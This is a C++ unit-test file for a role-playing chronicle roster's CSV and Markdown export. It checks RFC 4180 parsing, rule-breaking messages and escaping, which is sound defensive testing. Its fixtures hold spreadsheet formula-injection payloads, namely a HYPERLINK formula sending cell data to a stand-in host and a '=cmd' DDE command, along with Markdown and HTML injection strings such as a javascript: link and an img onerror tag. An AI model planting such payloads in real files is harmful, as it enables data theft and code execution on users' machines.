// The roster of a folder: the CSV read back by a parser of the format's own
// rules, and the Markdown table kept in its columns whatever the texts hold.
#include "chronicle/Roster.h"
#include "ChronicleFixture.h"
#include "chronicle/ChronicleFolder.h"
#include "chronicle/ChronicleModel.h"
#include "chronicle/RulesBroken.h"
#include "export/MarkdownText.h"

#include <gtest/gtest.h>

namespace {

// Records of RFC 4180 text; nothing when the text breaks its rules (a quote
// inside an unquoted field, text after a closing quote, an unclosed quote,
// a record without CR LF).
std::optional<QList<QStringList>> ParseCsv(const QString& text)
{
    QList<QStringList> records;
    QStringList record;
    QString field;
    qsizetype i = 0;
    while (i < text.size()) {
        if (text[i] == u'"') {
            if (!field.isEmpty())
                return std::nullopt;
            ++i;
            for (;;) {
                if (i >= text.size())
                    return std::nullopt;
                if (text[i] == u'"') {
                    if (i + 1 < text.size() && text[i + 1] == u'"') {
                        field += u'"';
                        i += 2;
                        continue;
                    }
                    ++i;
                    break;
                }
                field += text[i++];
            }
            if (i < text.size() && text[i] != u',' && text[i] != u'\r')
                return std::nullopt;
            continue;
        }
        if (text[i] == u',') {
            record << field;
            field.clear();
            ++i;
        } else if (text[i] == u'\r') {
            if (i + 1 >= text.size() || text[i + 1] != u'\n')
                return std::nullopt;
            record << field;
            field.clear();
            records << record;
            record.clear();
            i += 2;
        } else if (text[i] == u'\n') {
            return std::nullopt;
        } else {
            field += text[i++];
        }
    }
    if (!field.isEmpty() || !record.isEmpty())
        return std::nullopt;
    return records;
}

TEST(Roster, CsvReadsBackAsTheRowsWereShown)
{
    ChronicleFixture f;
    CharacterRecord odd =
        NamedCharacter(u"Anna \"Red\" Kowalska, the Second"_qs, u" Zoë "_qs, u"Toreador"_qs);
    odd.Generation = u"9th"_qs;
    odd.Play = PlayState{true, 6, 2, 0, 0, 7}; // down to the last level
    f.WriteRecord(u"a, odd.qvx"_qs, odd);
    CharacterRecord greedy = NamedCharacter(u"Greedy"_qs, u"Al"_qs, u"Ventrue"_qs);
    for (const Trait t : {Trait::Strength, Trait::Charisma, Trait::Manipulation, Trait::Wits})
        RatingOf(greedy, t) = 5;
    f.WriteRecord(u"b.qvx"_qs, greedy);
    f.CopyCase(u"v1.5-future.qvx"_qs, u"c.qvx"_qs);

    ChronicleReader reader(f.Data);
    const std::vector<ChronicleRow> rows = ReadFolder(f.Folder(), reader);
    const QByteArray csv = RosterCsv(rows);
    // A byte-order mark first, so that a spreadsheet reads the names as UTF-8.
    ASSERT_TRUE(csv.startsWith("\xEF\xBB\xBF")) << csv.left(8).toHex().toStdString();
    const std::optional<QList<QStringList>> records = ParseCsv(QString::fromUtf8(csv.mid(3)));
    ASSERT_TRUE(records) << csv.toStdString();
    ASSERT_EQ(records->size(), 4);
    // Today's columns keep their places; the later ones come after them.
    EXPECT_EQ(records->front().join(u','),
              u"file,name,player,clan,generation,nature,demeanor,experience_earned,"
              "experience_left,path,path_rating,willpower,blood_now,blood_max,health,"
              "freebies_spent,freebies_total,status,willpower_now,rules_broken"_qs);
    for (const QStringList& record : *records)
        EXPECT_EQ(record.size(), 20);
    const QStringList& a = (*records)[1];
    EXPECT_EQ(a[0], u"a, odd.qvx"_qs);
    EXPECT_EQ(a[1], u"Anna \"Red\" Kowalska, the Second"_qs);
    EXPECT_EQ(a[2], u" Zo\u00eb "_qs);
    EXPECT_EQ(a[4], u"9"_qs);
    EXPECT_EQ(a[9], u"Humanity"_qs);
    EXPECT_EQ(a[12], u"6"_qs);
    EXPECT_EQ(a[13], QString::number(rows[0].BloodMax()));
    EXPECT_EQ(a[14], u"incapacitated"_qs);
    EXPECT_EQ((*records)[2][14], u"healthy"_qs);
    EXPECT_EQ(a[15], QString::number(rows[0].FreebiesSpent()));
    EXPECT_EQ(a[17], u"ok"_qs);
    EXPECT_EQ(a[18], u"1"_qs) << "Willpower left in play: 2, held to the rating of 1";
    EXPECT_EQ(a[19], QString());
    const QStringList& b = (*records)[2];
    EXPECT_EQ(b[17], u"over"_qs);
    EXPECT_EQ(b[18], QString::number(rows[1].Willpower())) << "never played: full";
    EXPECT_EQ(b[19], QStringLiteral("freebies overspent by %1")
                         .arg(rows[1].FreebiesSpent() - rows[1].FreebiesTotal()));
    const QStringList& c = (*records)[3];
    EXPECT_EQ(c[0], u"c.qvx"_qs);
    EXPECT_EQ(c[17], u"unreadable: a newer version (1.5)"_qs);
    EXPECT_TRUE(c[1].isEmpty() && c[4].isEmpty() && c[18].isEmpty() && c[19].isEmpty());
}

// A cell a spreadsheet would run as a formula is written as text: the
// apostrophe in front is what spreadsheets take for "this is text". The
// numbers' columns keep a minus as a sign.
TEST(Roster, CsvCellsThatLookLikeFormulasStayText)
{
    const QStringList names = {u"=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"_qs,
                               u"+1+2"_qs,
                               u"-2+3"_qs,
                               u"@SUM(A1:A9)"_qs,
                               u"\t=1+1"_qs,
                               u"\r=1+1"_qs,
                               u"Plain = fine"_qs,
                               u"'quoted"_qs};
    std::vector<ChronicleRow> rows;
    for (const QString& name : names) {
        ChronicleRow row;
        row.FileName = QStringLiteral("%1.qvx").arg(rows.size());
        row.Status = RowStatus::Ok;
        row.Record = NamedCharacter(name, u"=cmd|' /C calc'!A0"_qs, u"Brujah"_qs);
        rows.push_back(row);
    }
    // Spent more experience than earned, read from its file: a negative
    // number, not a formula, and a rule broken.
    ChronicleFixture f;
    CharacterRecord spender = NamedCharacter(u"Spender"_qs, u"Jo"_qs, u"Ventrue"_qs);
    spender.Experience.Enabled = true;
    spender.Experience.Awards.append({QDate(2026, 1, 9), 9, u"Elysium"_qs});
    spender.Experience.Log.append({QDate(2026, 1, 10), u"Strength"_qs, 2, 3, 22});
    f.WriteRecord(u"z.qvx"_qs, spender);
    ChronicleReader reader(f.Data);
    for (const ChronicleRow& row : ReadFolder(f.Folder(), reader))
        rows.push_back(row);

    const std::optional<QList<QStringList>> records =
        ParseCsv(QString::fromUtf8(RosterCsv(rows).mid(3)));
    ASSERT_TRUE(records);
    ASSERT_EQ(records->size(), names.size() + 2);
    for (qsizetype i = 0; i < names.size(); ++i) {
        const QStringList& record = (*records)[i + 1];
        const bool formula = QStringView(u"=+-@\t\r").contains(names[i].front());
        EXPECT_EQ(record[1], formula ? u'\'' + names[i] : names[i]) << record[1].toStdString();
        EXPECT_EQ(record[0], rows[i].FileName);
        EXPECT_EQ(record[2], u"'=cmd|' /C calc'!A0"_qs);
        EXPECT_EQ(record[17], u"ok"_qs);
    }
    const QStringList& spent = records->back();
    EXPECT_EQ(spent[1], u"Spender"_qs);
    EXPECT_EQ(spent[7], u"9"_qs);
    EXPECT_EQ(spent[8], u"-13"_qs);
    EXPECT_EQ(spent[17], u"over"_qs) << "overspent experience is a rule broken";
    EXPECT_EQ(spent[19], u"experience overspent by 13"_qs);
}

// The rules broken, each in words, and counts whose noun agrees.
TEST(Roster, RulesBrokenAndCountsInWords)
{
    CharacterTotals fine;
    EXPECT_TRUE(RulesBroken(fine).isEmpty());
    CharacterTotals all;
    all.FreebiesSpent = 21;
    all.FreebiesBudget = 17;
    all.ExperienceLeft = -13;
    all.FlawPoints = 9;
    all.FlawWarning = true;
    all.Derangements = 2;
    EXPECT_EQ(RulesBroken(all),
              (QStringList{u"freebies overspent by 4"_qs, u"experience overspent by 13"_qs,
                           u"flaws worth 9 points (7 at most)"_qs,
                           u"2 ratings above 5 want a derangement each"_qs}));
    CharacterTotals one;
    one.Derangements = 1;
    EXPECT_EQ(RulesBroken(one), QStringList{u"1 rating above 5 wants a derangement"_qs});

    const struct
    {
        int Shown, Total;
        const char* Words;
    } counts[] = {
        {0, 0, "no files"},         {1, 1, "1 file"},       {2, 2, "2 files"},
        {12, 80, "12 of 80 shown"}, {0, 3, "0 of 3 shown"}, {1, 580, "1 of 580 shown"},
    };
    for (const auto& c : counts)
        EXPECT_EQ(ShownCount(c.Shown, c.Total).toStdString(), c.Words);
}

// Markdown in a name, a player or a clan is shown as typed, as the
// character's own Markdown shows it: no image fetched, no link to follow, no
// HTML.
TEST(Roster, MarkdownMarkupInTheTextsIsShownAsTyped)
{
    ChronicleFixture f;
    const QStringList hostile = {u"![x](http://x.example/p.png)"_qs,
                                 u"[click](javascript:alert(1))"_qs, u"<img src=x onerror=y>"_qs,
                                 u"*loud* _soft_ `code`"_qs};
    for (qsizetype i = 0; i < hostile.size(); ++i)
        f.WriteRecord(QStringLiteral("%1.qvx").arg(i),
                      NamedCharacter(hostile[i], hostile[i], hostile[i]));
    ChronicleReader reader(f.Data);
    const QString text = QString::fromUtf8(RosterMarkdown(ReadFolder(f.Folder(), reader), u"X"_qs));
    const QStringList lines = text.split(u'\n', Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 3 + hostile.size());
    for (qsizetype i = 0; i < hostile.size(); ++i) {
        const QString& line = lines[3 + i];
        // Every markup character is escaped.
        for (qsizetype k = 0; k < line.size(); ++k) {
            if (line[k] == u'\\') {
                ++k;
                continue;
            }
            EXPECT_FALSE(QStringView(u"[]<`*_").contains(line[k]))
                << "unescaped " << line.toStdString();
        }
        EXPECT_EQ(line.count(MarkdownText(hostile[i])), 3) << line.toStdString();
    }
}

TEST(Roster, MarkdownKeepsEveryRowInItsColumns)
{
    ChronicleFixture f;
    f.WriteRecord(u"pipe.qvx"_qs, NamedCharacter(u"Left | Right"_qs, u"A\\B"_qs, u"Brujah"_qs));
    f.WriteRecord(u"plain.qvx"_qs, NamedCharacter(u"Plain"_qs, u"Jo"_qs, u"Gangrel"_qs));
    f.Write(u"junk.qvx"_qs, "not a | character");
    ChronicleReader reader(f.Data);
    const QString text =
        QString::fromUtf8(RosterMarkdown(ReadFolder(f.Folder(), reader), u"Nights | of Ash"_qs));
    QStringList table = text.split(u'\n', Qt::SkipEmptyParts);
    ASSERT_FALSE(table.isEmpty());
    EXPECT_EQ(table.takeFirst(), u"# Nights \\| of Ash"_qs);
    ASSERT_EQ(table.size(), 5); // the header, its rule, three files
    // A bar that is not escaped separates cells.
    const auto cells = [](const QString& line) {
        int bars = 0;
        for (qsizetype i = 0; i < line.size(); ++i) {
            if (line[i] == u'\\')
                ++i;
            else if (line[i] == u'|')
                ++bars;
        }
        return bars - 1;
    };
    for (const QString& line : table)
        EXPECT_EQ(cells(line), 15) << line.toStdString();
    EXPECT_TRUE(text.contains(u"| junk.qvx |"_qs));
    EXPECT_TRUE(text.contains(u"unreadable: not a character"_qs));
    EXPECT_TRUE(text.contains(u"Left \\| Right"_qs));
}

} // namespace
